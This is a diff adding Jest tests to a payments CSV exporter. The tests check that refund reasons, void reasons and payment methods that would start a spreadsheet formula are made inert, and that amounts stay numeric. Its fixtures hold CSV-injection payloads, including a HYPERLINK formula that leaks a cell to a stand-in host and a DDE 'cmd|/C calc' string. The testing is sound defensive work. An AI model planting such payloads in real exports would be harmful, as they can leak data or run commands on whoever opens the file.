@@ -1,7 +1,7 @@
 import Papa from 'papaparse';
 
 import { buildPaymentsCsv, csvField, exportPaymentsCsv, PaymentsCsv, paymentsCsvName } from '../../printing/csv';
-import { type ReportPayment } from '../../printing/report';
+import { type ReportPayment, type ReportRefund } from '../../printing/report';
 import { shareTextFile } from '../../platform/share';
 
 jest.mock('../../platform/share', () => ({ shareTextFile: jest.fn() }));
@@ -88,6 +88,63 @@ describe('buildPaymentsCsv', () => {
       expect([column, sum]).toEqual([column, cents(totals[index])]);
     }
     for (const record of records) expect(cents(record[5]) - cents(record[6])).toBe(cents(record[7]));
+  });
+});
+
+describe('free text in the CSV', () => {
+  const hostile = [
+    '=HYPERLINK("http://x.test/?d="&A1,"Open")',
+    '+1+cmd|/C calc!A0',
+    '-2+3',
+    '@SUM(A1:A9)',
+    '\tTab first',
+    '\r=1+1',
+    '＝1+1',
+  ];
+
+  it('turns every reason and method that would start a formula into inert text, and leaves money numeric', () => {
+    const sales: ReportPayment[] = hostile.map((reason, i) => ({
+      id: i + 1,
+      amount: 200,
+      discount: 20,
+      date: '2024-06-16 10:00:00',
+      line_count: 1,
+      method: i === 0 ? '=cmd()' : 'Cash',
+      void_reason: reason,
+    }));
+    const refunds: ReportRefund[] = hostile.map((reason, i) => ({
+      payment_id: i + 1,
+      amount: 50.25,
+      method: 'Cash',
+      reason,
+      refunded_at: '2024-06-16 11:00:00',
+      line_count: 1,
+    }));
+    const csv = new PaymentsCsv();
+    csv.add(sales);
+    csv.addRefunds(refunds);
+    const { data, errors } = Papa.parse<(string | number)[]>(csv.text().slice(1), {
+      newline: '\r\n',
+      skipEmptyLines: true,
+      dynamicTyping: true,
+    });
+    expect(errors).toEqual([]);
+    const records = data.slice(1, -1);
+    expect(records.map((record) => record[9])).toEqual([...hostile, ...hostile].map((reason) => `'${reason}`));
+    expect(records[0]![3]).toBe("'=cmd()");
+    // Every text cell of the file starts with something a spreadsheet shows as typed.
+    for (const cell of data.flat()) {
+      if (typeof cell === 'string') expect(cell).not.toMatch(/^[=+\-@\t\r＝]/);
+    }
+    expect(records.slice(0, hostile.length).map((record) => record.slice(5, 8))).toEqual(
+      hostile.map(() => [200, 20, 180]),
+    );
+    expect(records.slice(hostile.length).map((record) => record[7])).toEqual(hostile.map(() => -50.25));
+  });
+
+  it.each(['Rung up twice', 'a-b', '3 kg', 'වැරදි = මිල', ''])('keeps %p as written', (reason) => {
+    const text = buildPaymentsCsv([{ ...payments[2]!, void_reason: reason }]);
+    expect(readCsv(text)[1]![9]).toBe(reason);
   });
 });
 
